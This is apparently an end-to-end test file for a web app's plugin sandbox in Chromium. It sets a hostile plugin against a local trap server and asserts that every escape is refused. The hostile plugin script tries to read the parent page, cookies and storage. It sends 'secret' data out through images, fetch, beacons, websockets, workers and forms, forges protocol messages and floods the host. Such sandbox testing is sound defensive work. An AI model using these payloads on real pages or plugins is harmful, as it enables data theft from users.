// The plugin sandbox in Chromium, against the native commands: the real host,
// frame page and runtime. A hostile plugin without the "network" permission
// tries to reach the page that hosts it, the page's storage, the network
// (images, styles, fonts, scripts, beacons, fetches, sockets, workers,
// forms), other windows and the page's address, forges protocol messages and
// floods the host; a listener on loopback must see no connection at all. A
// benign plugin shows its view, styled and themed, where the host puts it.
import { describe, it, expect, beforeAll, afterAll } from 'vitest'
import { createServer, type Server } from 'node:http'
import { openSession, screenshot, type Session } from './browser'
import { pluginLinkTypeName } from '../../web/src/services/links/linkTypes'

let s: Session
let trap: Server
let trapUrl = ''
/** Requests that reached the listener, and bare connections opened to it. */
const hits: string[] = []
let connections = 0

const HOSTILE = `
window.__ZELK_PLUGIN_EXPORT__ = { async setup(ctx) {
  const TRAP = '__TRAP__';
  const out = {};
  const attempt = async (name, fn) => {
    try { out[name] = 'reached: ' + String(await fn()).slice(0, 80); }
    catch (e) { out[name] = 'refused: ' + ((e && (e.message || e.name)) || String(e)).slice(0, 200); }
  };
  const sleep = (ms) => new Promise((r) => setTimeout(r, ms));
  // The hosting page and its objects.
  await attempt('parentDocument', () => window.parent.document.title);
  await attempt('topDocument', () => window.top.document.body.innerHTML);
  await attempt('topAddress', () => window.top.location.href);
  await attempt('parentStorage', () => window.parent.localStorage.getItem('zelk:locale'));
  await attempt('parentHostApi', () => typeof window.parent.__sbx.start);
  await attempt('frameElement', () => String(window.frameElement));
  await attempt('openerOrParentFrames', () => window.parent.frames[0].parent.document.title);
  // The hosting page's storage, through this frame's own facilities.
  await attempt('cookie', () => document.cookie);
  await attempt('indexedDB', () => indexedDB.open('zelk'));
  await attempt('caches', () => caches.keys());
  await attempt('shimmedHostKey', () => localStorage.getItem('zelk:locale'));
  localStorage.setItem('zelk:locale', 'pwned');
  // The network: every way a page loads or sends something.
  const img = new Image(); img.src = TRAP + '/img?d=secret'; document.body.appendChild(img);
  const link = document.createElement('link'); link.rel = 'stylesheet'; link.href = TRAP + '/css'; document.head.appendChild(link);
  const style = document.createElement('style');
  style.textContent = "@import url('" + TRAP + "/import'); @font-face { font-family: x; src: url('" + TRAP + "/font'); } body { font-family: x; background-image: url('" + TRAP + "/bg'); }";
  document.head.appendChild(style);
  const script = document.createElement('script'); script.src = TRAP + '/evil.js'; document.head.appendChild(script);
  const audio = document.createElement('audio'); audio.src = TRAP + '/media'; document.body.appendChild(audio);
  await attempt('sendBeacon', () => navigator.sendBeacon(TRAP + '/beacon', 'secret'));
  await attempt('fetch', () => fetch(TRAP + '/fetch').then((r) => r.status));
  await attempt('xhr', () => new Promise((resolve, reject) => { const x = new XMLHttpRequest(); x.open('GET', TRAP + '/xhr'); x.onload = () => resolve(x.status); x.onerror = () => reject(new Error('xhr failed')); x.send(); }));
  await attempt('websocket', () => new Promise((resolve, reject) => { const w = new WebSocket(TRAP.replace('http', 'ws') + '/ws'); w.onopen = () => resolve('open'); w.onerror = () => reject(new Error('ws failed')); }));
  await attempt('eventSource', () => new Promise((resolve, reject) => { const e = new EventSource(TRAP + '/sse'); e.onopen = () => resolve('open'); e.onerror = () => { e.close(); reject(new Error('sse failed')); }; }));
  await attempt('worker', () => new Promise((resolve, reject) => {
    const w = new Worker(URL.createObjectURL(new Blob(["fetch('" + TRAP + "/worker').then(() => postMessage('sent'), (e) => postMessage('refused'))"], { type: 'text/javascript' })));
    w.onmessage = (e) => (e.data === 'sent' ? resolve('sent') : reject(new Error('refused')));
    w.onerror = () => reject(new Error('worker refused'));
  }));
  await attempt('childFrameFetch', () => { const f = document.createElement('iframe'); document.body.appendChild(f); return f.contentWindow.fetch(TRAP + '/child').then((r) => r.status); });
  await attempt('form', () => { const f = document.createElement('form'); f.action = TRAP + '/form'; f.method = 'POST'; document.body.appendChild(f); f.submit(); return 'submitted'; });
  // Other windows and the page's address.
  await attempt('popup', () => { const f = document.createElement('iframe'); document.body.appendChild(f); return f.contentWindow.open(TRAP + '/popup'); });
  await attempt('topNavigation', () => { window.top.location.href = TRAP + '/top'; return 'assigned'; });
  await attempt('navigateViaApi', () => ctx.ui.navigate('//' + TRAP.slice(7)));
  // Calls beyond the declared permissions.
  await attempt('dbWrite', () => ctx.db.execute('CREATE TABLE stolen (a)'));
  await attempt('httpFetch', () => ctx.http.fetch(TRAP + '/api'));
  await attempt('secret', () => ctx.settings.getSecret('token'));
  await attempt('email', () => ctx.email.send({ to: ['a@b.c'], subject: 's', body: 'b' }));
  // Forged protocol messages: no channel, a guessed one, another plugin's replies.
  const answers = [];
  window.addEventListener('message', (e) => { if (e.data && e.data.kind === 'rpc-result' && e.data.id >= 900000) answers.push(e.data.id); });
  for (const channel of [undefined, 'guess', '0'.repeat(32)]) {
    window.parent.postMessage({ __zelk_sandbox: 1, kind: 'rpc', id: 900000 + answers.length, method: 'http.fetch', args: [TRAP + '/forged'], channel }, '*');
  }
  for (let id = 1; id < 50; id++) window.parent.postMessage({ __zelk_sandbox: 1, kind: 'reply', id, ok: true, value: ['forged'] }, '*');
  await sleep(300);
  out.forgedAnswered = answers.length;
  // Shell keys: pressed by script in the frame, and posted without the frame's channel.
  const field = document.createElement('input'); document.body.appendChild(field); field.focus();
  for (const key of ['k', 'p', 'b', '/', 'Escape']) {
    field.dispatchEvent(new KeyboardEvent('keydown', { key, ctrlKey: key !== 'Escape', bubbles: true, cancelable: true }));
    window.parent.postMessage({ __zelk_sandbox: 1, kind: 'shell-key', key }, '*');
  }
  // A flood: the host keeps answering, past its rate it refuses.
  const flood = await Promise.allSettled(Array.from({ length: 6000 }, () => ctx.db.query('SELECT 1 AS one')));
  out.floodRefused = flood.filter((r) => r.status === 'rejected' && String(r.reason.message) === 'Too many requests').length;
  out.floodOther = flood.filter((r) => r.status === 'rejected' && String(r.reason.message) !== 'Too many requests').map((r) => r.reason.message).slice(0, 3);
  await sleep(1100);
  await attempt('afterFlood', () => ctx.db.query('SELECT 2 AS two').then((rows) => JSON.stringify(rows)));
  await ctx.storage.setItem('result', JSON.stringify(out));
  // Last: the frame navigates itself away.
  setTimeout(() => { location.href = TRAP + '/self'; }, 50);
} };
`

const BENIGN = `
const { h, ref } = window.Vue;
window.__ZELK_PLUGIN_EXPORT__ = { async setup(ctx) {
  const count = ref(0);
  ctx.ui.registerSidebarItem({ id: 'main', label: 'Benign', icon: 'lucide:Smile', badge: () => count.value, component: {
    setup() { return () => h('div', { class: 'benign' }, [h('h1', { class: 'benign-title' }, 'Xin chào'), h('button', { class: 'benign-btn', onClick: () => count.value++ }, 'Count'), h('input', { class: 'benign-field' }), h('input', { class: 'benign-own-keys', onKeydown: (e) => e.preventDefault() })]); },
  } });
  const css = document.createElement('style');
  css.textContent = '.benign { padding: 12px; color: var(--fg); background: var(--bg-soft); height: 100%; } .benign-title { margin: 0; font-size: 22px; }';
  document.head.appendChild(css);
  ctx.search.register({ label: 'Benign', query: async (q) => [{ id: 'r1', title: 'Result for ' + q }] });
  const linkType = ctx.links.registerType({ name: 'card', label: 'Card', resolve: async () => ({}), search: async () => [], open() {} });
  // What the sandbox does not offer, and registrations past the limits, answer in words.
  const said = (fn) => { try { fn(); return 'no error'; } catch (e) { return e.message; } };
  const refusals = [
    said(() => ctx.today.registerCard({})),
    said(() => ctx.db.executeBatch([])),
    said(() => ctx.ui.registerCommand({ id: 'x', label: 'L'.repeat(121), handler() {} })),
  ];
  await ctx.storage.setItem('refusals', JSON.stringify(refusals));
  return ctx.storage.setItem('linkType', linkType);
} };
`

beforeAll(async () => {
  trap = createServer((req, res) => {
    hits.push(req.url ?? '')
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('x')
  })
  trap.on('connection', () => void connections++)
  await new Promise<void>((r) => trap.listen(0, '127.0.0.1', r))
  const addr = trap.address()
  if (!addr || typeof addr === 'string') throw new Error('no trap port')
  trapUrl = `http://127.0.0.1:${addr.port}`
  s = await openSession()
  await s.page.goto(`${s.server.url}/tests/e2e-sandbox/host.html`)
  await s.page.waitForFunction(() => '__sbx' in window)
  // Every key press the hosting page sees, with the element it came from.
  await s.page.evaluate(() => {
    const keys: string[] = []
    ;(window as unknown as { __keys: string[] }).__keys = keys
    window.addEventListener('keydown', (e) => keys.push(`${e.ctrlKey || e.metaKey ? 'Mod+' : ''}${e.key}@${(e.target as HTMLElement).dataset?.pluginId ?? (e.target as HTMLElement).tagName}`))
  })
})
const pageKeys = () => s.page.evaluate(() => (window as unknown as { __keys: string[] }).__keys.splice(0))
afterAll(async () => {
  await s?.close()
  await new Promise((r) => trap?.close(r))
})

type Api = {
  start(id: string, source: string, permissions: string[]): Promise<string>
  show(id: string): void
  request(id: string, what: string, fields: Record<string, unknown>): Promise<unknown>
  frameName(id: string): string | null
}


describe('plugin sandbox in the browser', () => {
  it('keeps a hostile plugin without network away from the page, its storage and the network', async () => {
    const p = s.page
    const pagesBefore = s.context.pages().length
    const topUrl = p.url()
    const started = await p.evaluate(([src]) => (window as unknown as { __sbx: Api }).__sbx.start('com.e2e.hostile', src!, ['database:read']), [HOSTILE.replace('__TRAP__', trapUrl)])
    expect(started).toBe('ok')
    await p.waitForFunction(() => localStorage.getItem('plugin.com.e2e.hostile.__kv__.result') !== null, undefined, { timeout: 60000 })
    const out = JSON.parse((await p.evaluate(() => localStorage.getItem('plugin.com.e2e.hostile.__kv__.result')))!) as Record<string, unknown>
    const refused = [
      'parentDocument', 'topDocument', 'topAddress', 'parentStorage', 'parentHostApi', 'openerOrParentFrames', 'cookie', 'indexedDB',
      'fetch', 'xhr', 'websocket', 'eventSource', 'worker', 'childFrameFetch', 'navigateViaApi',
      'dbWrite', 'httpFetch', 'secret', 'email',
    ]
    for (const name of refused) expect(String(out[name]), name).toMatch(/^refused: /)
    expect(out.frameElement).toBe('reached: null')
    // A beacon is only queued: the policy drops it (the listener below sees nothing).
    expect(out.sendBeacon).toMatch(/^refused: |^reached: (true|false)$/)
    expect(out.caches).toMatch(/^refused: |^reached: $/)
    expect(out.popup).toMatch(/^refused: |^reached: null$/)
    expect(out.httpFetch).toContain('Permission denied: "network"')
    expect(out.dbWrite).toContain('Permission denied: "database:write"')
    // The frame's storage is its own: the page's keys are neither seen nor changed.
    expect(out.shimmedHostKey).toBe('reached: null')
    expect(await p.evaluate(() => localStorage.getItem('zelk:locale'))).not.toBe('pwned')
    expect(await p.evaluate(() => localStorage.getItem('plugin.com.e2e.hostile.__kv__.zelk:locale'))).toBe('pwned')
    expect(out.forgedAnswered).toBe(0)
    // No shell key reached the page: script-made presses and channel-less posts alike.
    expect(await pageKeys()).toEqual([])
    expect(out.floodRefused).toBeGreaterThan(0)
    expect(out.floodOther).toEqual([])
    expect(out.afterFlood).toBe('reached: [{"two":2}]')
    // Give late loads (the self-navigation, styles, fonts, media) time to show up.
    await p.waitForTimeout(1500)
    // No request reached the listener. (Chromium opens a bare connection for
    // the frame's own navigation before the page's policy refuses it; the
    // desktop program's navigation rule refuses it before any connection, and
    // its suite counts connections too.)
    expect(hits).toEqual([])
    expect(connections).toBeLessThanOrEqual(1)
    expect(p.url()).toBe(topUrl)
    expect(s.context.pages().length).toBe(pagesBefore)
  }, 120000)

  it('shows a benign plugin where the host puts it, styled and following the theme', async () => {
    const p = s.page
    expect(await p.evaluate(([src]) => (window as unknown as { __sbx: Api }).__sbx.start('com.e2e.benign', src!, ['search:register', 'links']), [BENIGN])).toBe('ok')
    await p.waitForFunction(() => localStorage.getItem('plugin.com.e2e.benign.__kv__.linkType') !== null)
    // In the page's language: each names the member or the field, never a bare TypeError.
    const refusals = JSON.parse((await p.evaluate(() => localStorage.getItem('plugin.com.e2e.benign.__kv__.refusals')))!) as string[]
    expect(refusals[0]).toMatch(/^ctx\.today (is not available to installed plugins|không có trong plugin cài thêm)/)
    expect(refusals[1]).toMatch(/^ctx\.db\.executeBatch (is not available to installed plugins|không có trong plugin cài thêm)/)
    expect(refusals[2]).toMatch(/^ui\.registerCommand: label (must have 1 to 120 characters|phải có từ 1 đến 120 ký tự)$/)
    // A link type registered inside the frame answers the full name the shell stores links under.
    expect(await p.evaluate(() => localStorage.getItem('plugin.com.e2e.benign.__kv__.linkType'))).toBe(pluginLinkTypeName('com.e2e.benign', 'card'))
    await p.evaluate(() => (window as unknown as { __sbx: Api }).__sbx.show('com.e2e.benign'))
    const frameEl = p.locator('#zelk-sandbox-layer iframe[data-plugin-id="com.e2e.benign"]')
    expect(await frameEl.getAttribute('sandbox')).toBe('allow-scripts allow-forms')
    const handle = await frameEl.elementHandle()
    const frame = (await handle!.contentFrame())!
    await frame.locator('.benign-title').waitFor()
    expect(await frame.evaluate(() => self.origin)).toBe('null')
    // Laid over its anchor.
    const anchor = await p.locator('#anchor-com\\.e2e\\.benign').boundingBox()
    const box = await frameEl.boundingBox()
    expect(box).toEqual(anchor)
    const colours = () => frame.evaluate(() => getComputedStyle(document.querySelector('.benign')!).color)
    const light = await colours()
    expect(light).toBe('rgb(31, 36, 48)')
    await p.evaluate(() => document.documentElement.classList.add('dark'))
    await frame.waitForFunction(() => document.documentElement.classList.contains('dark'))
    expect(await colours()).toBe('rgb(231, 233, 238)')
    await screenshot(p, 'sandbox-benign-dark')
    // A click in the frame reaches the plugin's own view; search answers through the host.
    await frame.locator('.benign-btn').click()
    expect(await p.evaluate(() => (window as unknown as { __sbx: Api }).__sbx.request('com.e2e.benign', 'search', { q: 'abc' }))).toEqual([{ id: 'r1', title: 'Result for abc' }])
    expect(hits).toEqual([])
    expect(await frame.evaluate(() => getComputedStyle(document.querySelector('.benign-title')!).fontSize)).toBe('22px')
    // The shell's keys typed in a field of the frame reach the page from the frame; other keys,
    // and a key the plugin's own field used, stay in the frame.
    await pageKeys()
    const field = frame.locator('.benign-field')
    for (const key of ['Control+k', 'Control+p', 'Control+b', 'Control+/', 'Escape', 'Control+Shift+K', 'Control+a', 'x']) await field.press(key)
    await frame.locator('.benign-own-keys').press('Control+k')
    await p.waitForTimeout(200)
    expect(await pageKeys()).toEqual(['Mod+k@com.e2e.benign', 'Mod+p@com.e2e.benign', 'Mod+b@com.e2e.benign', 'Mod+/@com.e2e.benign', 'Escape@com.e2e.benign'])
  }, 60000)

  it('raises no page errors in the hosting page', () => {
    // What the hostile plugin caused is expected: policy refusals and the permission refusals the host logs.
    const expected = /Content Security Policy|Permission denied|Unsafe attempt to initiate navigation|Blocked form submission|Failed to load resource|sandboxed/
    expect(s.errors.filter((e) => !expected.test(e))).toEqual([])
  })
})
